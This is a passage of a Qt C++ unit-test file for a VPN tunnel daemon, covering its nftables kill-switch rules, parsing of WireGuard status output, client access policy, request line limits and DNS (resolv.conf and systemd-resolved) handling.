        plan.backend = {QStringLiteral("192.0.2.90"), QStringLiteral("2001:db8:80::90")};
        plan.backendPort = port;
        const QByteArray script = firewallScript(plan, RoutingIds{});
        for (const QString &p : present)
            QVERIFY2(script.contains(p.toLatin1()), qPrintable(p + QStringLiteral(" missing in\n") + script));
        for (const QString &p : absent)
            QVERIFY2(!script.contains(p.toLatin1()), qPrintable(p + QStringLiteral(" found in\n") + script));
    }

    // Forwarded traffic (containers, VMs, a shared connection) leaves through
    // the tunnel or not at all, whatever the routes say; from the tunnel only
    // replies come back in.
    void forwardedTrafficOnlyThroughTheTunnel() {
        FirewallPlan plan;
        plan.killSwitch = true;
        // Another interface name than the default, so a name fixed in the chain's text would be
        // noticed.
        const QByteArray script = firewallScript(plan, RoutingIds{QStringLiteral("wg7")});
        // The table header precedes the chain, so a match lies above 0, and -1 means that the
        // chain is absent.
        const qsizetype chain = script.indexOf("type filter hook forward priority filter; policy drop;");
        QVERIFY2(chain > 0, script.constData());
        // Cuts the chain at the first closing brace after its header, which works while its rules
        // contain no braces themselves. An address set in this chain would end the text too early
        // and spoil the count.
        const QByteArray body = script.mid(chain, script.indexOf('}', chain) - chain);
        // Under a drop policy the accept rules are the whole opening. Exactly two, each checked
        // below, means that nothing else is let through.
        QCOMPARE(body.count("accept"), 2);
        QVERIFY(body.contains("oifname \"wg7\" accept\n"));
        QVERIFY(body.contains("iifname \"wg7\" ct state established,related accept\n"));
    }

    // A start without state finds the back end of the previous run's block
    // in its firewall, as nft lists it (one address without braces).
    void leftoverFirewallNamesTheBackEnd() {
        const QByteArray listing = "table inet veldra {\n\tchain out {\n"
                                   "\t\ttype filter hook output priority filter; policy drop;\n"
                                   "\t\tmeta l4proto { tcp, udp } th dport 53 oifname != \"veldra\" drop\n"
                                   "\t\tip daddr 192.0.2.90 tcp dport 80 accept\n"
                                   "\t\tip6 daddr { 2001:db8:80::90, 2001:db8:80::91 } tcp dport 80 accept\n"
                                   "\t}\n}\n";
        const FirewallLeftover l = parseFirewallLeftover(listing);
        // Both spellings are read, the bare address and the set in braces, and the addresses keep
        // their order. The port has to come from the tcp dport lines: the 53 in the DNS rule above
        // them must not be taken for it.
        QCOMPARE(l.backend, (QStringList{"192.0.2.90", "2001:db8:80::90", "2001:db8:80::91"}));
        QCOMPARE(l.backendPort, 80);
        // A connected tunnel's firewall names no back end.
        const FirewallLeftover none = parseFirewallLeftover(
            "\t\tmeta l4proto { tcp, udp } th dport 53 oifname \"veldra\" ip daddr { 10.66.66.1 } accept\n");
        // The address in that rule is the tunnel's DNS server. Reading it as a back end would put
        // an exception for the wrong host into the next block.
        QVERIFY(none.backend.isEmpty());
        QCOMPARE(none.backendPort, 0);
    }

    void clientDeclaredAddresses_data() {
        QTest::addColumn<QStringList>("items");
        QTest::addColumn<bool>("accepted");
        QTest::newRow("IPv4 and IPv6") << QStringList{"192.0.2.90", "2001:db8::1"} << true;
        // An empty list is a valid answer and differs from a refusal, which yields no value at
        // all.
        QTest::newRow("none") << QStringList{} << true;
        QTest::newRow("a prefix") << QStringList{"192.0.2.0/24"} << false;
        QTest::newRow("everything") << QStringList{"0.0.0.0"} << false;
        QTest::newRow("loopback") << QStringList{"127.0.0.1"} << false;
        QTest::newRow("link-local") << QStringList{"fe80::1"} << false;
        QTest::newRow("multicast") << QStringList{"224.0.0.1"} << false;
        QTest::newRow("a name") << QStringList{"api.example.net"} << false;
        QTest::newRow("short IPv4 form") << QStringList{"10.1"} << false;
        // Nine entries against the limit of 8 used below. They are all the same address, so the
        // limit counts entries as given, not distinct ones.
        QTest::newRow("too many") << QStringList(9, QStringLiteral("192.0.2.1")) << false;
    }
    void clientDeclaredAddresses() {
        QFETCH(QStringList, items);
        QFETCH(bool, accepted);
        QCOMPARE(parseHostAddresses(items, 8).has_value(), accepted);
    }

    void readsUapiWithoutKeepingKeys() {
        const QByteArray reply =
            "private_key=e84a434e8025528aa827bf948ab185d24c759e875b0d99ac2c4321db3df85971\n"
            "listen_port=51820\nfwmark=51820\n"
            "public_key=b85996fecc9c7f1fc6d2572a76eda11d59bcd20be8e543b15ce4bd85a8e75a33\n"
            "preshared_key=0000000000000000000000000000000000000000000000000000000000000000\n"
            "last_handshake_time_sec=1700000000\nlast_handshake_time_nsec=5\n"
            "rx_bytes=100\ntx_bytes=200\n"
            "public_key=58402e695ba1772b1cc9309755f043251ea77fdcf10fbe63989ceb7e19321376\n"
            "last_handshake_time_sec=1700000100\nrx_bytes=1\ntx_bytes=2\nerrno=0\n\n";
        const auto s = parseUapiGet(reply);
        QVERIFY(s);
        // The two peers are merged: the latest handshake wins (1700000100 over 1700000000), while
        // the counters are added, 100 + 1 received and 200 + 2 sent.
        QCOMPARE(s->lastHandshakeSec, 1700000100);
        QCOMPARE(s->rxBytes, 101);
        QCOMPARE(s->txBytes, 202);
        // A reply counts only when it ends with errno=0. A reported error, a missing errno line
        // and a figure that is not a number all refuse the whole reply instead of giving partial
        // figures.
        QVERIFY(!parseUapiGet("errno=1\n\n"));
        QVERIFY(!parseUapiGet("rx_bytes=1\n\n")); // cut short: no errno line
        QVERIFY(!parseUapiGet("rx_bytes=x\nerrno=0\n\n"));
    }

    void readsWgShow() {
        // Two outputs in wg's tab-separated form: peer and handshake time in the first, peer,
        // bytes received and bytes sent in the second. A time of 0 stands for no handshake yet and
        // must not win over the other peer's.
        const auto s = parseWgShow("AAA=\t1700000000\nBBB=\t0\n", "AAA=\t10\t20\nBBB=\t1\t2\n");
        QVERIFY(s);
        QCOMPARE(s->lastHandshakeSec, 1700000000);
        QCOMPARE(s->rxBytes, 11);
        QCOMPARE(s->txBytes, 22);
        QVERIFY(!parseWgShow("garbage\n", ""));
    }

    // Counters summed over peers saturate instead of wrapping negative, and
    // a negative figure is malformed output, never a figure to show.
    void countersNeverComeOutNegative() {
        // The largest qint64. Adding anything to it overflows a signed integer, which is undefined
        // in C++, so the sum has to be limited before the addition and not corrected afterwards.
        const QByteArray big = QByteArray::number(std::numeric_limits<qint64>::max());
        const auto show = parseWgShow("", "A=\t" + big + "\t1\nB=\t" + big + "\t1\n");
        QVERIFY(show);
        QCOMPARE(show->rxBytes, std::numeric_limits<qint64>::max());
        // Here the second counter is just 5, so the limit also has to hold when one of the two
        // figures is small. No public_key line precedes the figures, and they are still counted.
        const auto uapi = parseUapiGet("tx_bytes=" + big + "\ntx_bytes=5\nerrno=0\n\n");
        QVERIFY(uapi);
        QCOMPARE(uapi->txBytes, std::numeric_limits<qint64>::max());
        QVERIFY(!parseWgShow("", "A=\t1\t-48\n"));
        QVERIFY(!parseWgShow("A=\t-5\n", ""));
        QVERIFY(!parseUapiGet("rx_bytes=-1\nerrno=0\n\n"));
    }

    void connectedOnlyWithAFreshHandshake_data() {
        QTest::addColumn<qint64>("handshake");
        QTest::addColumn<int>("keepalive");
        QTest::addColumn<bool>("fresh");
        // Has to match the time that the test passes to handshakeFresh(), where the number is
        // written out again.
        const qint64 now = 1700000000;
        QTest::newRow("no handshake yet") << qint64(0) << 25 << false;
        QTest::newRow("just now") << now << 25 << true;
        // With a keep-alive of 25 the limit is 180 + 25 + 15 = 220 s and still counts as fresh;
        // the next row, at 221 s, does not. Without keep-alive it is 180 + 0 + 15 = 195 s, the 3
        // min 15 s below.
        QTest::newRow("at the limit") << now - 220 << 25 << true;
        QTest::newRow("past the limit") << now - 221 << 25 << false;
        QTest::newRow("no keep-alive, 3 min 15 s") << now - 195 << 0 << true;
        // The handshake lies 60 s in the future, so its age is negative. That counts as fresh, or
        // a clock correction would report a working tunnel as down.
        QTest::newRow("clock stepped back") << now + 60 << 25 << true;
    }
    void connectedOnlyWithAFreshHandshake() {
        QFETCH(qint64, handshake);
        QFETCH(int, keepalive);
        QFETCH(bool, fresh);
        WgSample s;
        s.lastHandshakeSec = handshake;
        QCOMPARE(handshakeFresh(s, 1700000000, keepalive), fresh);
    }

    void whoMayConnect_data() {
        QTest::addColumn<uint>("uid");
        QTest::addColumn<uint>("gid");
        QTest::addColumn<QList<uint>>("groups");
        QTest::addColumn<bool>("allowed");
        // Uid 0 is not in the policy's lists and is let in all the same.
        QTest::newRow("root") << 0u << 0u << QList<uint>{} << true;
        QTest::newRow("configured user") << 1000u << 1000u << QList<uint>{} << true;
        // The uid is unknown in this row and the next, so access has to come from the group: first
        // as the primary gid, then among the supplementary groups.
        QTest::newRow("configured group as primary") << 1001u << 4242u << QList<uint>{} << true;
        QTest::newRow("configured group as supplementary") << 1002u << 1002u << QList<uint>{27, 4242} << true;
        QTest::newRow("anybody else") << 65534u << 65534u << QList<uint>{100} << false;
    }
    void whoMayConnect() {
        QFETCH(uint, uid);
        QFETCH(uint, gid);
        QFETCH(QList<uint>, groups);
        QFETCH(bool, allowed);
        AccessPolicy policy;
        policy.allowedUids = {1000};
        policy.allowedGids = {4242};
        PeerCredentials peer;
        peer.uid = uid;
        peer.gid = gid;
        for (uint g : groups)
            peer.groups.append(g);
        QCOMPARE(policy.allows(peer), allowed);
    }

    // The limit counts the bytes before a newline, whatever chunks they came in.
    void requestLinesAreBounded_data() {
        QTest::addColumn<QList<QByteArray>>("chunks");
        QTest::addColumn<QList<QByteArray>>("lines");
        QTest::addColumn<bool>("overflow");
        // The carriage return before a line feed is removed from the line. The unfinished third
        // request stays in the buffer and is neither handed out nor counted as an overflow.
        QTest::newRow("two lines in one chunk, a third begun")
            << QList<QByteArray>{"{\"a\":1}\r\n{\"b\":2}\n{\"c\""}
            << QList<QByteArray>{"{\"a\":1}", "{\"b\":2}"} << false;
        QTest::newRow("a line split over chunks")
            << QList<QByteArray>{"{\"a\"", ":1}", "\n"} << QList<QByteArray>{"{\"a\":1}"} << false;
        // 16 bytes plus the newline: the newline itself is not counted. The next row, with 17
        // bytes, overflows without waiting for a newline that may never come.
        QTest::newRow("exactly the limit") << QList<QByteArray>{QByteArray(16, 'x') + '\n'}
                                           << QList<QByteArray>{QByteArray(16, 'x')} << false;
        QTest::newRow("too long without a newline")
            << QList<QByteArray>{QByteArray(17, 'x')} << QList<QByteArray>{} << true;
        // 12 bytes, then a chunk that ends the line 10 bytes later: 22 > 16.
        QTest::newRow("too long, newline in a later chunk")
            << QList<QByteArray>{QByteArray(12, 'x'), QByteArray(10, 'y') + "\n{}\n"} << QList<QByteArray>{}
            << true;
        // After the first line is taken, 15 bytes remain, and 5 more make 20, above 16. The good
        // line had already been handed out and still counts.
        QTest::newRow("a good line, then a long one")
            << QList<QByteArray>{"{}\n" + QByteArray(15, 'x'), QByteArray(5, 'x') + '\n'}
            << QList<QByteArray>{"{}"} << true;
    }
    void requestLinesAreBounded() {
        QFETCH(QList<QByteArray>, chunks);
        QFETCH(QList<QByteArray>, lines);
        QFETCH(bool, overflow);
        LineBuffer buf(16);
        QList<QByteArray> got;
        bool overflowed = false;
        for (const QByteArray &c : chunks) {
            buf.append(c);
            // Complete lines are drained before the overflow check, so requests ahead of an
            // oversized one are delivered. Once the limit is broken nothing more comes out: in the
            // row with the later newline, even the valid {} behind the long line is lost.
            while (auto l = buf.takeLine())
                got.append(*l);
            // The server drops the client here: the buffer never grows past
            // the limit plus one chunk.
            if (buf.overflowed()) {
                overflowed = true;
                break;
            }
        }
        QCOMPARE(got, lines);
        QCOMPARE(overflowed, overflow);
    }

    // Valid JSON is not enough: an array and a method that is a number are both refused. The
    // accepted request shows that an id may stand beside the method.
    void requestsAreJsonObjectsWithAMethod() {
        QVERIFY(!parseRequest("[1,2]"));
        QVERIFY(!parseRequest("{\"method\":7}"));
        QCOMPARE(parseRequest("{\"id\":3,\"method\":\"status\"}")->method, QStringLiteral("status"));
    }

    // The original resolv.conf travels inside the helper's text, so it can be
    // put back byte for byte whatever happened to the helper's state.
    void resolvConfKeepsTheOriginal_data() {
        // The rows pick contents where a careless round trip loses bytes: a missing final newline,
        // blank lines at the end, and no content at all.
        QTest::addColumn<QByteArray>("original");
        QTest::newRow("one line") << QByteArray("nameserver 198.51.100.1\n");
        QTest::newRow("no final newline") << QByteArray("search lan\nnameserver 192.168.1.1");
        QTest::newRow("empty") << QByteArray();
        QTest::newRow("comments and blank lines") << QByteArray("# by DHCP\n\nnameserver ::1\n\n");
    }
    void resolvConfKeepsTheOriginal() {
        QFETCH(QByteArray, original);
        const QByteArray text = Dns::resolvConfText({QStringLiteral("10.66.66.1")}, original);
        QVERIFY(text.startsWith(Dns::kMarker));
        QVERIFY(text.contains("\nnameserver 10.66.66.1\n"));
        // The original's own nameserver lines are comments now.
        QCOMPARE(text.count("\nnameserver "), 1);
        // The fallback text separates two results that would otherwise look alike: an empty
        // original that was found, and no original found.
        QCOMPARE(Dns::embeddedOriginal(text).value_or("(none)"), original);
        // A file without the helper's marker holds nothing to restore, so a resolv.conf written by
        // somebody else is not mistaken for the helper's.
        QVERIFY(!Dns::embeddedOriginal(original));
    }

    // The mode is what resolv.conf really is, not which programs exist.
    void dnsModeFollowsResolvConf_data() {
        // target is where the resolv.conf link points, empty for a plain file; text is the
        // content. The enum goes through the table as int, which needs no metatype registration.
        QTest::addColumn<QString>("target");
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<int>("mode");
        const int resolved = int(DnsMode::Resolved), resolvconf = int(DnsMode::Resolvconf),
                  file = int(DnsMode::File);
        QTest::newRow("resolved stub link")
            << "/run/systemd/resolve/stub-resolv.conf" << QByteArray() << resolved;
        QTest::newRow("resolved stub copied")
            << "" << QByteArray("nameserver 127.0.0.53\noptions edns0\n") << resolved;
        QTest::newRow("resolvconf link") << "/run/resolvconf/resolv.conf" << QByteArray() << resolvconf;
        QTest::newRow("resolvconf generated")
            << "" << QByteArray("# Generated by resolvconf\nnameserver 1.1.1.1\n") << resolvconf;
        QTest::newRow("written by DHCP") << "" << QByteArray("nameserver 192.168.1.1\n") << file;
    }
    void dnsModeFollowsResolvConf() {
        QFETCH(QString, target);
        QFETCH(QByteArray, text);
        QFETCH(int, mode);
        // The two flags say which programs are present. With both set, the DHCP row still has to
        // give File, so their presence alone decides nothing.
        QCOMPARE(int(Dns::detectMode(target, text, true, true)), mode);
        // Without the program a mode cannot be used: the file it is.
        QCOMPARE(int(Dns::detectMode(target, text, false, false)), int(DnsMode::File));
    }

    // systemd-resolved cannot run in a test namespace here (its package
    // relinks the machine's own resolv.conf on install): what the mode asks
    // of it is checked here. A full tunnel must own every name, or lookups
    // go to the LAN link's resolver.
    void resolvedModeCalls_data() {
        QTest::addColumn<QStringList>("servers");
        QTest::addColumn<bool>("full");
        QTest::addColumn<QList<QStringList>>("calls");
        // "~." is a routing domain for the root, which matches all names without becoming a search
        // suffix. The servers are set first, so names are not steered to the link before it has a
        // resolver.
        QTest::newRow("full tunnel") << QStringList{"10.66.66.1"} << true
                                     << QList<QStringList>{{"dns", "veldra", "10.66.66.1"},
                                                           {"domain", "veldra", "~."},
                                                           {"default-route", "veldra", "true"}};
        QTest::newRow("full tunnel, both families")
            << QStringList{"10.66.66.1", "fd66::1"} << true
            << QList<QStringList>{{"dns", "veldra", "10.66.66.1", "fd66::1"},
                                  {"domain", "veldra", "~."},
                                  {"default-route", "veldra", "true"}};
        // Neither a domain nor default-route is set, so the tunnel's servers are registered on its
        // link without claiming all names, and other lookups stay with the other links.
        QTest::newRow("split tunnel: its servers only")
            << QStringList{"10.66.66.1"} << false << QList<QStringList>{{"dns", "veldra", "10.66.66.1"}};
    }
    void resolvedModeCalls() {
        QFETCH(QStringList, servers);
        QFETCH(bool, full);
        QFETCH(QList<QStringList>, calls);
        QCOMPARE(Dns::resolvedCalls(QStringLiteral("veldra"), servers, full), calls);
    }
};

// Runs the slots under a QCoreApplication, so no display is needed. The .moc include below is
// required because the Q_OBJECT class is defined in this source and not in a header.
QTEST_GUILESS_MAIN(TunnelDaemonConfigTest)
#include "tunnel_daemon_config_test.moc"
